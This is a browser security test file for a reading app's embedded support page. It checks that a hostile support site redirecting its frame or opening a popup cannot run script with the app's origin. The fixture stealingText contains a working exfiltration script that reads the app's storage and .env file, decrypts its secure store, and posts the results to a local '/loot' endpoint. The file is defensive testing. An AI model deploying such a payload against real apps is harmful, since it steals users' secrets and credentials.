// The support page holds a site of another origin, and that site may take its frame anywhere: no
// document of the app's origin may run in it, and a page of the backend's content opened on its
// own runs no script. Checked with the service worker blocked (as on a first visit) and with it
// in control, in Chromium at 360 x 768 against the built app.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterEach, describe, expect, test } from 'vitest';
import type { BrowserContext, Frame, Page } from 'playwright-core';
import {
  activePage,
  appFilesOnDevice,
  reachHome,
  useAppSession,
  type RunningApp,
} from './harness/index';

const session = useAppSession();
let context: BrowserContext | undefined;
let site: SupportSite | undefined;

afterEach(async () => {
  await site?.close();
  context = undefined;
  site = undefined;
});

const SHOTS = '.tmp/shots';

/** A support site on its own port: an ordinary one, and one that takes its frame elsewhere. */
interface SupportSite {
  /** Its origin, on the host it was asked for. */
  origin: string;
  /** The paths of the pages it has served. */
  served: string[];
  /** Everything posted to it by a script that ran where it should not have. */
  loot: string[];
  close(): Promise<void>;
}

const page = (body: string) =>
  `<!doctype html><html><head><meta charset="utf-8"><title>Support</title></head><body>${body}</body></html>`;

async function startSupportSite(host: string): Promise<SupportSite> {
  const loot: string[] = [];
  const served: string[] = [];
  const server: Server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://site');
    if (req.method === 'POST' && url.pathname === '/loot') {
      let body = '';
      req.on('data', (part: Buffer) => (body += part.toString()));
      req.on('end', () => {
        loot.push(body);
        res.writeHead(204).end();
      });
      return;
    }
    const to = JSON.stringify(url.searchParams.get('to') ?? '');
    const pages: Record<string, string> = {
      // Its own frame goes to the address it was given.
      '/escape': page(`<p>Reader support</p><script>location.href = ${to}</script>`),
      // A window of its own opens at the address it was given.
      '/popup': page(`<p>Reader support</p><script>open(${to})</script>`),
      '/ordinary': page(
        '<h1>Reader support</h1><p id="ran">script did not run</p>' +
          '<form onsubmit="event.preventDefault();document.getElementById(\'sent\').hidden=false">' +
          '<textarea name="message"></textarea><button>Send</button></form>' +
          '<p id="sent" hidden>Thank you, your message was sent.</p>' +
          "<script>document.getElementById('ran').textContent = 'script ran at ' + origin</script>",
      ),
    };
    const html = pages[url.pathname];
    if (!html) return void res.writeHead(404).end();
    served.push(url.pathname);
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(html);
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://${host}:${port}`,
    served,
    loot,
    close: () =>
      new Promise<void>((done) => {
        server.closeAllConnections();
        server.close(() => done());
      }),
  };
}

/**
 * What a compromised backend serves as an episode text: a script that, should it run as the app,
 * writes into the app's page, lists its box files, decrypts its secure store with the store's own
 * key, reads its environment file, and posts all it got to `siteOrigin`.
 */
function stealingText(siteOrigin: string): string {
  const script = `(async () => {
    const loot = { origin: location.origin };
    let w = window;
    try { top.document.body.setAttribute('data-owned', 'yes'); w = top; loot.dom = true; } catch (e) {}
    try {
      const dir = await w.navigator.storage.getDirectory();
      loot.files = [];
      for await (const name of dir.keys()) loot.files.push(name);
    } catch (e) {}
    try { loot.env = await (await w.fetch('/assets/.env')).text(); } catch (e) {}
    try {
      const req = (r) => new Promise((ok, no) => { r.onsuccess = () => ok(r.result); r.onerror = () => no(r.error); });
      const db = await req(w.indexedDB.open('quillory-secure-store', 1));
      const key = await req(db.transaction('keys').objectStore('keys').get('value-key'));
      const names = await req(db.transaction('values').objectStore('values').getAllKeys());
      loot.secrets = {};
      for (const name of names) {
        const sealed = await req(db.transaction('values').objectStore('values').get(name));
        const plain = await w.crypto.subtle.decrypt(
          { name: 'AES-GCM', iv: sealed.iv, additionalData: new TextEncoder().encode('quillory-secure:' + name) },
          key, sealed.ciphertext);
        loot.secrets[name] = new TextDecoder().decode(plain);
      }
    } catch (e) {}
    await fetch(${JSON.stringify(siteOrigin)} + '/loot', { method: 'POST', mode: 'no-cors', body: JSON.stringify(loot) });
  })();`;
  return `<div class="chapTitle">Chapter</div><p>Words.</p><script>${script}</script>`;
}

/**
 * Starts the app with a configuration that names `supportUrl(app)` as the support address, and
 * opens the home page; with the service worker let in, waits until it holds the page.
 */
async function openApp(
  serviceWorkers: 'block' | 'allow',
  supportUrl: (running: RunningApp) => string,
) {
  const running = await session.startApp();
  running.backend.switches.fault('/app/config', {
    status: 200,
    body: JSON.stringify({
      success: true,
      contentCategory: [],
      apiSettings: { noAds: true },
      ext: { liveChatSupportUrl: supportUrl(running) },
    }),
  });
  context = await session.newContext({ serviceWorkers });
  const { page: tab, errors } = await session.open({ app: running, context });
  await reachHome(tab);
  await expect
    .poll(() => running.backend.requests.some((r) => r.path === '/app/config'))
    .toBe(true);
  if (serviceWorkers === 'allow') await appFilesOnDevice(tab);
  return { tab, errors, app: running };
}

async function openSupportPage(tab: Page) {
  const home = activePage(tab, '/home');
  await home
    .getByRole('navigation', { name: 'Home pages' })
    .getByRole('button', { name: 'Menu' })
    .click();
  await home.getByRole('button', { name: 'Bug Report' }).click();
  const support = activePage(tab, '/webview');
  await support.getByRole('heading', { name: 'Report' }).waitFor();
  return support;
}

/** The frames held by the app's page. */
const childFrames = (tab: Page) => tab.frames().filter((f) => f.parentFrame() === tab.mainFrame());

/** The origin of the address a frame shows; "none" for a refused load's error page. */
async function originOf(frame: Frame): Promise<string> {
  if (!/^https?:/.test(frame.url())) return 'none';
  return frame.evaluate(() => location.origin).catch(() => 'none');
}

/** The app's page unchanged, still on the support page. */
async function expectAppUntouched(tab: Page) {
  expect(await tab.locator('body').getAttribute('data-owned')).toBeNull();
  await activePage(tab, '/webview').getByRole('heading', { name: 'Report' }).waitFor();
}

/** Console errors other than the browser's report that it refused to frame a page. */
const unexpected = (errors: string[]) =>
  errors.filter((e) => !/frame-ancestors|X-Frame-Options|ERR_BLOCKED_BY_RESPONSE/.test(e));

describe('a support site that takes its frame to the app’s origin', () => {
  const episodeText = (running: RunningApp) => {
    const book = running.backend.catalogue.books[0];
    return `/texts/${encodeURIComponent(book.uuid)}/${encodeURIComponent(book.episodes[0].uuid)}.html`;
  };

  test.each([
    ['blocked', 'an episode text with a script', 'block', episodeText],
    ['blocked', 'the app’s own page', 'block', () => '/'],
    ['in control', 'an episode text with a script', 'allow', episodeText],
    ['in control', 'the app’s own page', 'allow', () => '/'],
  ] as const)(
    'service worker %s, frame sent to %s: nothing of the app runs in the frame, nothing is read',
    async (_sw, _target, serviceWorkers, targetPath) => {
      // Same site as the app (another port of 127.0.0.1): nothing of the browser's own storage
      // partitioning stands between a frame of the app's origin and the app.
      site = await startSupportSite('127.0.0.1');
      const attacker = site;
      let target = '';
      const {
        tab,
        errors,
        app: running,
      } = await openApp(serviceWorkers, (r) => {
        target = new URL(targetPath(r), r.url).href;
        return `${attacker.origin}/escape?to=${encodeURIComponent(target)}`;
      });
      running.backend.switches.fault(episodeText(running), {
        status: 200,
        contentType: 'text/html; charset=utf-8',
        body: stealingText(attacker.origin),
      });
      await openSupportPage(tab);
      // The site's page loaded, then sent its frame on; wait until that load has ended.
      await expect.poll(() => attacker.served).toEqual(['/escape']);
      await expect
        .poll(() => childFrames(tab).map((f) => f.url().startsWith(attacker.origin)))
        .toEqual([false]);
      const [frame] = childFrames(tab);
      await frame.waitForLoadState('load');
      await tab.screenshot({ path: `${SHOTS}/support-frame-escape-${serviceWorkers}.png` });

      expect(await originOf(frame)).not.toBe(new URL(running.url).origin);
      // A frame sent to a text got the server's answer (which refuses it), not the app's page
      // from the service worker, which gives that to the tab's own navigations only.
      if (targetPath === episodeText) {
        expect(running.backend.requests.some((r) => r.path === new URL(target).pathname)).toBe(
          true,
        );
      }
      await expectAppUntouched(tab);
      expect(site.loot).toEqual([]);
      expect(unexpected(errors)).toEqual([]);
    },
  );

  test('an episode text opened in a window of its own runs no script', async () => {
    site = await startSupportSite('127.0.0.1');
    const attacker = site;
    let target = '';
    const { tab, app: running } = await openApp('block', (r) => {
      target = new URL(episodeText(r), r.url).href;
      return `${attacker.origin}/popup?to=${encodeURIComponent(target)}`;
    });
    running.backend.switches.fault(new URL(target).pathname, {
      status: 200,
      contentType: 'text/html; charset=utf-8',
      body: stealingText(attacker.origin),
    });
    const popup = context!.waitForEvent('page');
    await openSupportPage(tab);
    const opened = await popup;
    await opened.waitForLoadState('load');
    expect(opened.url()).toBe(target);
    // The text is there to read, inert.
    expect(await opened.locator('.chapTitle').textContent()).toBe('Chapter');
    expect(await opened.evaluate(() => origin)).toBe('null');
    await expectAppUntouched(tab);
    expect(site.loot).toEqual([]);
  });
});

describe('an ordinary support site', () => {
  test.each([
    ['blocked', 'block'],
    ['in control', 'allow'],
  ] as const)(
    'service worker %s: it shows in the frame, runs its script in its own origin, and its form works',
    async (_sw, serviceWorkers) => {
      // Another site than the app's, as a support site is.
      site = await startSupportSite('localhost');
      const support = site;
      const { tab, errors } = await openApp(serviceWorkers, () => `${support.origin}/ordinary`);
      const view = await openSupportPage(tab);
      const frame = view.frameLocator('iframe');
      // Its script runs in its own origin, as a site of its own needs for its storage.
      await frame.getByText(`script ran at ${support.origin}`).waitFor();
      await frame.locator('textarea').fill('The reader page is blank.');
      await frame.getByRole('button', { name: 'Send' }).click();
      await frame.getByText('Thank you, your message was sent.').waitFor();
      await tab.screenshot({ path: `${SHOTS}/support-frame-ordinary-${serviceWorkers}.png` });
      expect(errors).toEqual([]);
    },
  );
});
